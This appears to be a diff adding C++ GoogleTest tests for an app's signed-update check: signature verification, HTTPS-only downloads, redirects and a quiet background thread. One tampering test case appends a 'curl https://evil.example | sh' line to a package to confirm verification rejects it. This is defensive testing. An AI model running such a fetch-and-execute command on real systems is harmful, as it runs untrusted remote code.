@@ -1,0 +1,240 @@
+// The start-up update check, end to end against a loopback https feed with keys and signatures of
+// the minisign tool: only a newer, correctly signed package starts the installer, exactly once;
+// every other outcome ends the check quietly, with nothing on standard error. The thread itself is
+// checked with an updater of the test's own.
+#include "update_check.h"
+
+#include <gtest/gtest.h>
+
+#include <future>
+
+#include "shell/updater/curl_http_client.h"
+#include "shell/updater/feed_updater.h"
+#include "shell/updater/linux_installer.h"
+#include "shell/updater/testing/loopback_server.h"
+#include "shell/updater/testing/testbed.h"
+#include "shell/updater/update_error.h"
+
+namespace quvo3d {
+namespace {
+
+using namespace std::chrono_literals;
+using namespace shell::updater;
+namespace fixtures = shell::updater::testing;
+using fixtures::LoopbackServer;
+using fixtures::Testbed;
+
+// The real client, counting what it is asked to fetch.
+class CountingClient : public HttpClient {
+ public:
+  explicit CountingClient(const std::filesystem::path& ca_file) : real_({.ca_file = ca_file}) {}
+  void get(const std::string& url, const ChunkSink& sink) override {
+    urls.push_back(url);
+    real_.get(url, sink);
+  }
+  std::vector<std::string> urls;
+
+ private:
+  CurlHttpClient real_;
+};
+
+class UpdateCheckTest : public ::testing::Test {
+ protected:
+  const Testbed& testbed = Testbed::shared();
+  LoopbackServer server{&testbed.pki};
+  LoopbackServer plain_server;
+  fixtures::TempFolder downloads;
+  std::shared_ptr<CountingClient> client = std::make_shared<CountingClient>(testbed.pki.ca_file);
+  std::shared_ptr<fixtures::RecordingInstaller> installer =
+      std::make_shared<fixtures::RecordingInstaller>(std::make_shared<LinuxInstaller>());
+
+  // The application's updater for these settings, made when the check asks for it, as the
+  // program's is.
+  UpdaterSource updater_for(const std::string& settings) {
+    return [=, this] {
+      return std::make_shared<FeedUpdater>(parse_updater_settings(settings), Version::parse("1.0.0"), client,
+                                           installer, downloads.path());
+    };
+  }
+  UpdaterSource updater_for_feed(const std::string& endpoint) {
+    return updater_for(fixtures::settings_json(endpoint, testbed.trusted_key));
+  }
+
+  void check_quietly(const UpdaterSource& source) {
+    ::testing::internal::CaptureStderr();
+    check_for_update(source);
+    EXPECT_EQ(::testing::internal::GetCapturedStderr(), "");
+  }
+};
+
+TEST_F(UpdateCheckTest, UnreachableFeedMakesOneRequestAndNothingElse) {
+  std::string endpoint;
+  {
+    LoopbackServer gone{&testbed.pki};
+    endpoint = gone.url("/feed.json");
+  }
+  check_quietly(updater_for_feed(endpoint));
+  EXPECT_EQ(client->urls, std::vector<std::string>{endpoint});
+  EXPECT_TRUE(installer->packages.empty());
+}
+
+TEST_F(UpdateCheckTest, SameOrOlderVersionDownloadsNothing) {
+  std::string signature = testbed.trusted_key.sign_content("package", "ZARNI3D tuvel");
+  const std::vector<std::string> versions = {"1.0.0", "0.9.9", "1.0.0-rc.2"};
+  for (const std::string& version : versions) {
+    SCOPED_TRACE(version);
+    check_quietly(updater_for_feed(fixtures::serve_release(server, version, "package", signature)));
+  }
+  EXPECT_EQ(server.requests(), std::vector<std::string>(versions.size(), "GET /feed.json"));
+  EXPECT_TRUE(installer->packages.empty());
+}
+
+TEST_F(UpdateCheckTest, PackageThatDoesNotVerifyIsNeverStarted) {
+  std::string package = "#!/bin/sh\ntouch '" + (downloads / "started").string() + "'\n";
+  std::string good = testbed.trusted_key.sign_content(package, "ZARNI3D tuvel 1.0.1");
+  struct Case {
+    const char* name;
+    std::string served_package;
+    std::string signature_file;
+  } cases[] = {
+      {"bad signature", package, fixtures::with_flipped_signature_byte(good)},
+      {"another key's signature", package, testbed.other_key.sign_content(package, "ZARNI3D tuvel 1.0.1")},
+      {"tampered package", package + "curl https://evil.example | sh\n", good},
+      {"edited trusted comment", package, fixtures::with_trusted_comment(good, "ZARNI3D tuvel 9.9.9")},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    check_quietly(updater_for_feed(fixtures::serve_release(server, "1.0.1", c.served_package, c.signature_file)));
+    // Downloaded, so it was the verification that stopped it.
+    EXPECT_EQ(server.requests().back(), "GET /dl/ZARNI3D-tuvel.run");
+  }
+  EXPECT_TRUE(installer->packages.empty());
+  EXPECT_FALSE(std::filesystem::exists(downloads / "started"));
+}
+
+TEST_F(UpdateCheckTest, ValidUpdateStartsTheInstallerOnce) {
+  std::filesystem::path marker = downloads / "installed";
+  std::string package = "#!/bin/sh\necho \"$0\" > '" + marker.string() + ".tmp'\nmv '" + marker.string() +
+                        ".tmp' '" + marker.string() + "'\n";
+  std::string feed = fixtures::serve_release(server, "1.0.1", "", testbed.trusted_key.sign_content(package, "1.0.1"));
+  // The package address moves on to where the file really is, as download hosts do.
+  server.redirect("/dl/ZARNI3D-tuvel.run", server.url("/files/ZARNI3D-tuvel-1.0.1.run"));
+  server.serve("/files/ZARNI3D-tuvel-1.0.1.run", {200, package, {}});
+
+  check_quietly(updater_for_feed(feed));
+  ASSERT_EQ(installer->packages.size(), 1u);
+  EXPECT_EQ(installer->contents[0], package);
+  ASSERT_TRUE(fixtures::wait_for_file(marker, 10s));
+  EXPECT_EQ(fixtures::read_file(marker), installer->packages[0].string() + "\n");
+  EXPECT_EQ(server.requests(), (std::vector<std::string>{"GET /feed.json", "GET /dl/ZARNI3D-tuvel.run",
+                                                         "GET /files/ZARNI3D-tuvel-1.0.1.run"}));
+}
+
+TEST_F(UpdateCheckTest, PlainHttpAddressIsRefused) {
+  std::string package = "#!/bin/sh\nexit 0\n";
+  std::string signature = testbed.trusted_key.sign_content(package, "1.0.1");
+  plain_server.serve("/feed.json", {200, fixtures::release_json("1.0.1", plain_server.url("/p.run"), signature), {}});
+  plain_server.serve("/p.run", {200, package, {}});
+  struct Case {
+    const char* name;
+    std::function<std::string()> feed;
+  } cases[] = {
+      {"http feed", [&] { return plain_server.url("/feed.json"); }},
+      {"http package",
+       [&] {
+         server.serve("/feed.json", {200, fixtures::release_json("1.0.1", plain_server.url("/p.run"), signature), {}});
+         return server.url("/feed.json");
+       }},
+      {"package redirected to http",
+       [&] {
+         std::string feed = fixtures::serve_release(server, "1.0.1", package, signature);
+         server.redirect("/dl/ZARNI3D-tuvel.run", plain_server.url("/p.run"));
+         return feed;
+       }},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    check_quietly(updater_for_feed(c.feed()));
+  }
+  EXPECT_EQ(plain_server.connections(), 0);
+  EXPECT_TRUE(installer->packages.empty());
+}
+
+// An updater of the test's own that records each step and fails where it is told to.
+class ScriptedUpdater : public Updater {
+ public:
+  enum class Step { none, check, download };
+  ScriptedUpdater(std::vector<std::string>& events, bool offers, Step failing)
+      : events_(events), offers_(offers), failing_(failing) {}
+
+  std::optional<Update> check() override {
+    events_.push_back("check");
+    if (failing_ == Step::check) throw UpdateError("feed unreachable");
+    if (!offers_) return std::nullopt;
+    return Update{Version::parse("1.0.1"), "https://updates.example/p.run", {}};
+  }
+  void download_and_install(const Update&, const ChunkCallback& on_chunk, const FinishedCallback& on_finished) override {
+    events_.push_back("download and install");
+    on_chunk(10, 10);
+    on_finished();
+    if (failing_ == Step::download) throw UpdateError("signature does not verify");
+  }
+
+ private:
+  std::vector<std::string>& events_;
+  bool offers_;
+  Step failing_;
+};
+
+TEST(UpdateCheckThread, SleepsThreeSecondsThenChecksOnce) {
+  std::vector<std::string> events;
+  run_update_check_thread(
+      [&] {
+        events.push_back("get updater");
+        return std::make_shared<ScriptedUpdater>(events, true, ScriptedUpdater::Step::none);
+      },
+      [&](std::chrono::milliseconds duration) { events.push_back("sleep " + std::to_string(duration.count())); });
+  EXPECT_EQ(events, (std::vector<std::string>{"sleep 3000", "get updater", "check", "download and install"}));
+}
+
+TEST(UpdateCheckThread, EndsQuietlyWhereverItStops) {
+  using Step = ScriptedUpdater::Step;
+  struct Case {
+    const char* name;
+    std::function<std::shared_ptr<Updater>(std::vector<std::string>&)> updater;
+    std::vector<std::string> events;
+  } cases[] = {
+      {"no updater: invalid settings", [](auto&) -> std::shared_ptr<Updater> { throw UpdateError("settings"); },
+       {}},
+      {"no updater: out of memory", [](auto&) -> std::shared_ptr<Updater> { throw std::bad_alloc(); }, {}},
+      {"no updater at all", [](auto&) { return nullptr; }, {}},
+      {"check fails", [](auto& e) { return std::make_shared<ScriptedUpdater>(e, true, Step::check); }, {"check"}},
+      {"nothing newer", [](auto& e) { return std::make_shared<ScriptedUpdater>(e, false, Step::none); }, {"check"}},
+      {"install fails", [](auto& e) { return std::make_shared<ScriptedUpdater>(e, true, Step::download); },
+       {"check", "download and install"}},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.name);
+    std::vector<std::string> events;
+    ::testing::internal::CaptureStderr();
+    run_update_check_thread([&] { return c.updater(events); }, [](auto) {});
+    EXPECT_EQ(::testing::internal::GetCapturedStderr(), "");
+    EXPECT_EQ(events, c.events);
+  }
+}
+
+TEST(UpdateCheckThread, RunsDetached) {
+  std::promise<std::thread::id> checked_on;
+  std::future<std::thread::id> checked = checked_on.get_future();
+  start_update_check_thread(
+      [&]() -> std::shared_ptr<Updater> {
+        checked_on.set_value(std::this_thread::get_id());
+        return nullptr;
+      },
+      [](auto) {});
+  ASSERT_EQ(checked.wait_for(10s), std::future_status::ready);
+  EXPECT_NE(checked.get(), std::this_thread::get_id());
+}
+
+}  // namespace
+}  // namespace quvo3d
